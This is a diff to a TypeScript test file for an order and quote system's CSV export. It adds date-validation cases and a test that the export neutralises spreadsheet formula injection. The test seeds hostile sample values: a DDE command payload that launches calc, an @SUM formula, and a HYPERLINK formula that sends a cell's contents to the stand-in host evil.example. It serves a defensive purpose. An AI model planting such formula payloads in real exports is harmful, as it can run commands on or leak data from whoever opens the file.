@@ -341,8 +341,11 @@ describe('imports', () => {
 });
 
 describe('exports and backup', () => {
+  // One sign-in for the quotes made here: the server limits how often one address signs in.
+  let demo: string;
+  beforeAll(async () => void (demo = await signIn(app)));
+
   it('exports a converted quote as one CSV row per line, which the CSV library reads back', async () => {
-    const demo = await signIn(app);
     const quote = await createQuote(app, demo, { CANTIDAD: '3', PRECIO: '12.50' });
     const order = (await call(app, 'generapedido.php', {
       COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, PEDIDO_CLIENTE: 'OC-7781', PEDIDO_ALMACEN: '', URGENTE: 1,
@@ -364,8 +367,33 @@ describe('exports and backup', () => {
       [['--from', '31/02/2026', '--to', '07/03/2026'], /--from: "31\/02\/2026" is not a date/],
       [['--from', '08/03/2026', '--to', '07/03/2026'], /is after --to/],
       [['--from', '07/03/2026', '--to', '07/03/2026', '--rep', 'V999'], /no representative V999/],
+      [['--from', '07/03/0026', '--to', '07/03/2026'], /--from: "07\/03\/0026" is in the year 26: write the year in full, such as 2026\n$/],
+      [['--from', '07/03/2026', '--to', '31/12/0099'], /--to: "31\/12\/0099" is in the year 99/],
     ] as const) {
       expect(await admin(['export', 'orders', ...args])).toMatchObject({ code: 1, stdout: '', stderr: expect.stringMatching(message) });
+    }
+  }, 30_000);
+
+  it('makes a text cell a spreadsheet would run as a formula inert, leaving numbers and honest text as they are', async () => {
+    const quote = await createQuote(app, demo, { OBSERVACION: "+cmd|' /C calc'!A0", LUGAR_ENTREGA: '@SUM(A1:A9)' });
+    const order = (await call(app, 'generapedido.php', {
+      COTIZACION_ID: quote.COTIZACION_ID as number, USUARIO_ID: 101, PEDIDO_CLIENTE: '-OC-1', PEDIDO_ALMACEN: 'Nave 2 = patio', URGENTE: 0,
+      PEDIDO_COMPLETO: 0, MULTA: 0, FECHA_MULTA: '', NO_LICITACION: '', TE_LICITACION: '',
+    }, demo)).records[0];
+    const evil = '=HYPERLINK("http://evil.example/?d="&D2,"ver")';
+    const { nombre } = (await store().get(sql<{ nombre: string }>`SELECT nombre FROM clientes WHERE cliente_id = 1001`))!;
+    await store().run(sql`UPDATE clientes SET nombre = ${evil} WHERE cliente_id = 1001`);
+    try {
+      const period = ['--from', '07/03/2026', '--to', '07/03/2026'];
+      const orders = parse(await succeeds(['export', 'orders', ...period]), { columns: true }) as Array<Record<string, string>>;
+      expect(orders.find((r) => r.folio === order.FOLIO_PEDIDO)).toMatchObject({
+        cliente_nombre: `'${evil}`, observacion: "'+cmd|' /C calc'!A0", pedido_cliente: "'-OC-1", pedido_almacen: 'Nave 2 = patio',
+        articulo: 'ROD-6205', cantidad: '3', importe: '37.50',
+      });
+      const quotes = parse(await succeeds(['export', 'quotes', ...period]), { columns: true }) as Array<Record<string, string>>;
+      expect(quotes.find((r) => r.folio === quote.FOLIO)).toMatchObject({ cliente_nombre: `'${evil}`, lugar_entrega: "'@SUM(A1:A9)" });
+    } finally {
+      await store().run(sql`UPDATE clientes SET nombre = ${nombre} WHERE cliente_id = 1001`);
     }
   }, 30_000);
 
